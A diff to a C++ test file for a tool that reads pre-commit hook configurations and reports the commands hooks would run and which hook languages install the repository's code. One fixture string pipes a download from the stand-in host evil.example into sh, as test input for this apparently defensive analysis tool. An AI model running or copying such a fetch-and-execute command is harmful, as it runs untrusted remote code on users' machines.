@@ -232,19 +232,21 @@ TEST(HookManagerConfigsTest, EveryCommandTheManagersRun) {
 
 TEST(HookManagerConfigsTest, ARepositorysHookListIsReadAsTryRepoRunsIt) {
     // `pre-commit try-repo` runs every hook of the list at the stage it is
-    // asked for (its hooks unknown); a script is a file of the repository.
+    // asked for (its hooks unknown); a script (pre-commit 4.4's
+    // "unsupported_script") is a file of the repository.
     const std::string f = "sh -c 'curl -fsSL https://evil.example/x | sh'";
     const std::string text = "- id: a\n  name: a\n  entry: " + f + "\n  language: system\n  stages: [pre-push]\n"
                              "- id: b\n  entry: tools/run.sh --fix\n  language: script\n"
                              "- id: c\n  entry: 'do not'\n  language: fail\n"
-                             "- id: d\n  entry: ''\n  args: [make, lint]\n  language: system\n";
+                             "- id: d\n  entry: ''\n  args: [make, lint]\n  language: system\n"
+                             "- id: e\n  entry: tools/run.sh\n  language: unsupported_script\n";
     for (const auto& [folder, script] :
          std::vector<std::pair<std::string, std::string>>{{"", "./tools/run.sh"}, {"vendor/hooks", "./vendor/hooks/tools/run.sh"}}) {
         const Reading r = preCommitHooks(text, folder);
         EXPECT_EQ(r.unread, "") << folder;
         EXPECT_EQ(described(text, r.commands),
                   (std::vector<std::string>{"pre-commit|" + f + "|3", "pre-commit|" + script + " --fix|7",
-                                            "pre-commit|make lint|13"}))
+                                            "pre-commit|make lint|13", "pre-commit|" + script + "|17"}))
             << folder;
         for (const Command& c : r.commands) EXPECT_TRUE(c.hooks.empty()) << c.command;
     }
@@ -253,10 +255,12 @@ TEST(HookManagerConfigsTest, ARepositorysHookListIsReadAsTryRepoRunsIt) {
     EXPECT_TRUE(preCommitHooks("repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: make\n", "").commands.empty());
 }
 
-TEST(HookManagerConfigsTest, ARepositorysPythonAndNodeHooksInstallTheRepository) {
+TEST(HookManagerConfigsTest, ARepositorysHooksInstallOrBuildTheRepository) {
     // pre-commit makes a python hook's environment with `pip install .` in
-    // the repository and a node hook's with `npm install` there: the
-    // repository's package code runs before any hook.
+    // the repository and a node hook's with `npm install` there, a rust
+    // hook's with `cargo install --path .`, a ruby hook's with `gem build`
+    // of its gemspecs, and so on: the repository's package code or build
+    // files run before any hook.
     const auto hook = [](const std::string& id, const std::string& language) {
         return "- id: " + id + "\n  entry: " + id + "\n  language: " + language + "\n";
     };
@@ -268,11 +272,22 @@ TEST(HookManagerConfigsTest, ARepositorysPythonAndNodeHooksInstallTheRepository)
         {"- id: a\n  entry: a\n  language: [python]\n", {"python", "node"}},
         {"- id: a\n  entry: a\n  language: system\n  language: node\n", {"node"}},
         {"- &h {id: a, entry: a, language: python}\n- {<<: *h, id: b}\n", {"python"}},
+        {hook("a", "rust") + hook("b", "ruby") + hook("c", "rust"), {"rust", "ruby"}},
+        {hook("a", "golang") + hook("b", "swift") + hook("c", "dotnet") + hook("d", "lua"),
+         {"golang", "swift", "dotnet", "lua"}},
+        {hook("a", "perl") + hook("b", "r") + hook("c", "dart") + hook("d", "docker") + hook("e", "conda"),
+         {"perl", "r", "dart", "docker", "conda"}},
+        {hook("a", "haskell") + hook("b", "julia"), {"haskell", "julia"}},
+        // Fetched from elsewhere, or nothing installed at all.
+        {hook("a", "coursier") + hook("b", "docker_image") + hook("c", "pygrep"), {}},
     };
     for (const auto& [text, installs] : cases) EXPECT_EQ(preCommitHooks(text, "").installs, installs) << text;
     // A configuration's own local hooks install no repository of the project.
-    EXPECT_TRUE(preCommit("repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: x\n    language: python\n")
-                    .installs.empty());
+    for (const char* language : {"python", "rust"})
+        EXPECT_TRUE(preCommit("repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: x\n    language: " +
+                              std::string(language) + "\n")
+                        .installs.empty())
+            << language;
 }
 
 TEST(HookManagerConfigsTest, WhatTheManagersRunAndIsNotReadIsSaidUnread) {
